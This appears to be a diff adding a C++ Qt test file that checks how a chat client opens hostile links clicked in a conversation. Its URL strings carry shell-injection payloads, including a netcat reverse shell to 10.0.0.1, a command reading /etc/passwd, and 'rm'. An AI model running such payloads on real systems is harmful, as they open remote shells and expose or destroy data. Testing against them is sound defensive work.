@@ -1,0 +1,143 @@
+// Addresses no participant should send, from the server to a click in the view and through the
+// real desktop edge: shell code, an address of 100 KB, fifty schemes nested in one another.
+// Every URL the desktop is handed is caught here instead of reaching a browser.
+#include "client/render/Conversation.h"
+#include "client/render/LinkScanner.h"
+#include "platform/desktop/QtDesktopEdges.h"
+#include "platform/richtext/QtRichTextView.h"
+#include "tests/client_fault/ScriptedSession.h"
+
+#include <QDesktopServices>
+#include <QElapsedTimer>
+#include <QUrl>
+
+#include <iostream>
+
+namespace voxen::testing {
+namespace {
+
+// The nine schemes of links and the local files they must never become.
+const char* const kSchemes[] = {"http",   "ftp",  "news",  "mailto", "https",
+                                "gopher", "nntp", "snews", "telnet", "file"};
+
+// Takes the place of the desktop's handlers while it lives.
+class UrlCatcher final : public QObject {
+    Q_OBJECT
+public:
+    UrlCatcher() {
+        for (const char* scheme : kSchemes) {
+            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "take");
+        }
+    }
+    ~UrlCatcher() override {
+        for (const char* scheme : kSchemes) {
+            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
+        }
+    }
+
+    QList<QUrl> urls;
+
+public Q_SLOTS:
+    void take(const QUrl& url) { urls.append(url); }
+};
+
+class HostileLink : public ScriptedSession {
+protected:
+    DesktopEdges& desktopEdges() override { return realDesktop; }
+
+    // A left click that leaves the caret at the index, as the view reports one.
+    void clickAt(qint64 index) {
+        QtRichTextView& view = client->window().view();
+        view.setCaret(index);
+        emit view.mouseReleased(Qt::LeftButton, Qt::NoModifier);
+    }
+    const std::vector<LinkEntry>& links() const {
+        return client->window().conversation().links().entries();
+    }
+
+    QtDesktopEdges realDesktop;
+    UrlCatcher catcher;
+};
+
+TEST_F(HostileLink, ShellCodeInAnAddressReachesTheDesktopAsOneUrlOfItsScheme) {
+    const QStringList addresses{
+        u"http://x.jp/$(touch${IFS}pwned);`id`|sh&&rm>a<b"_qs,
+        u"mailto:a@b';xdg-open${IFS}/etc/passwd;'"_qs,
+        u"telnet://host/|nc${IFS}-e${IFS}/bin/sh${IFS}10.0.0.1"_qs,
+        u"ftp://h/%00%0a\\\"$HOME"_qs,
+    };
+    for (const QString& address : addresses) {
+        SCOPED_TRACE(address.toStdString());
+        const std::size_t before = links().size();
+        ASSERT_NO_FATAL_FAILURE(
+            sendAndWait(QByteArray("\r\n12:06     Hanako > " + address.toLatin1() + " see\r\n")));
+        ASSERT_EQ(links().size(), before + 1);
+        EXPECT_EQ(links().back().url, address);
+        catcher.urls.clear();
+        clickAt(links().back().start + 2);
+        ASSERT_EQ(catcher.urls.size(), 1);
+        const QUrl& opened = catcher.urls.front();
+        EXPECT_EQ(opened, QUrl(address, QUrl::TolerantMode));
+        EXPECT_EQ(opened.scheme(), address.section(u':', 0, 0));
+        EXPECT_FALSE(opened.isLocalFile());
+    }
+}
+
+// Beyond what any server relays in one line, so it is drawn as the window draws any line.
+TEST_F(HostileLink, AnAddressOf100KilobytesOpensOnceAndWhole) {
+    const QString address = u"http://example.jp/"_qs + QString(100 * 1024, u'a');
+    client->window().conversation().showLine(QString(u"12:07     Hanako > "_qs + address));
+    ASSERT_EQ(links().back().url, address);
+    catcher.urls.clear();
+    clickAt(links().back().start + 50000);
+    ASSERT_EQ(catcher.urls.size(), 1);
+    EXPECT_EQ(catcher.urls.front().toString().size(), address.size());
+    EXPECT_EQ(catcher.urls.front().scheme(), u"http"_qs);
+}
+
+TEST_F(HostileLink, FiftyNestedSchemesOpenOneUrlForEachAddressUnderTheClick) {
+    const QString nested = u"http://"_qs.repeated(50) + u"x.jp"_qs;
+    const std::size_t before = links().size();
+    ASSERT_NO_FATAL_FAILURE(
+        sendAndWait(QByteArray("\r\n12:08     Hanako > " + nested.toLatin1() + " end\r\n")));
+    const std::size_t found = links().size() - before;
+    ASSERT_EQ(found, 50U);
+    catcher.urls.clear();
+    QElapsedTimer elapsed;
+    elapsed.start();
+    clickAt(links().back().start);
+    std::cout << "opening_ms: " << elapsed.elapsed() << '\n';
+    // Every address holds the caret, the innermost last drawn; the newest opens first.
+    QList<QUrl> expected;
+    for (auto entry = links().rbegin(); entry != links().rbegin() + qsizetype(found); ++entry) {
+        expected.append(QUrl(entry->url, QUrl::TolerantMode));
+    }
+    EXPECT_EQ(catcher.urls, expected);
+    for (const QUrl& url : catcher.urls) {
+        EXPECT_FALSE(url.isLocalFile()) << url.toString();
+    }
+}
+
+// Under the cap of an unfinished line, so it arrives whole however the network cuts it.
+TEST_F(HostileLink, ALineOfThousandsOfNestedAddressesRecordsAndOpensABoundedNumber) {
+    const QString nested = u"http://"_qs.repeated(9000);
+    const std::size_t before = links().size();
+    QElapsedTimer elapsed;
+    elapsed.start();
+    ASSERT_NO_FATAL_FAILURE(
+        sendAndWait(QByteArray("\r\n12:09     Hanako > " + nested.toLatin1() + "\r\n")));
+    std::cout << "drawing_ms: " << elapsed.restart() << '\n';
+    ASSERT_EQ(links().size() - before, kMostLinksInALine);
+    catcher.urls.clear();
+    clickAt(links().back().start);
+    std::cout << "opening_ms: " << elapsed.elapsed() << '\n';
+    EXPECT_EQ(catcher.urls.size(), qsizetype(kMostLinksInALine));
+    // The innermost of those recorded, the newest, opens first.
+    EXPECT_EQ(links().back().url.size(), nested.size() - 7 * qsizetype(kMostLinksInALine - 1));
+    EXPECT_EQ(catcher.urls.front(), QUrl(links().back().url, QUrl::TolerantMode));
+}
+
+}  // namespace
+}  // namespace voxen::testing
+
+#include "HostileLinkTest.moc"
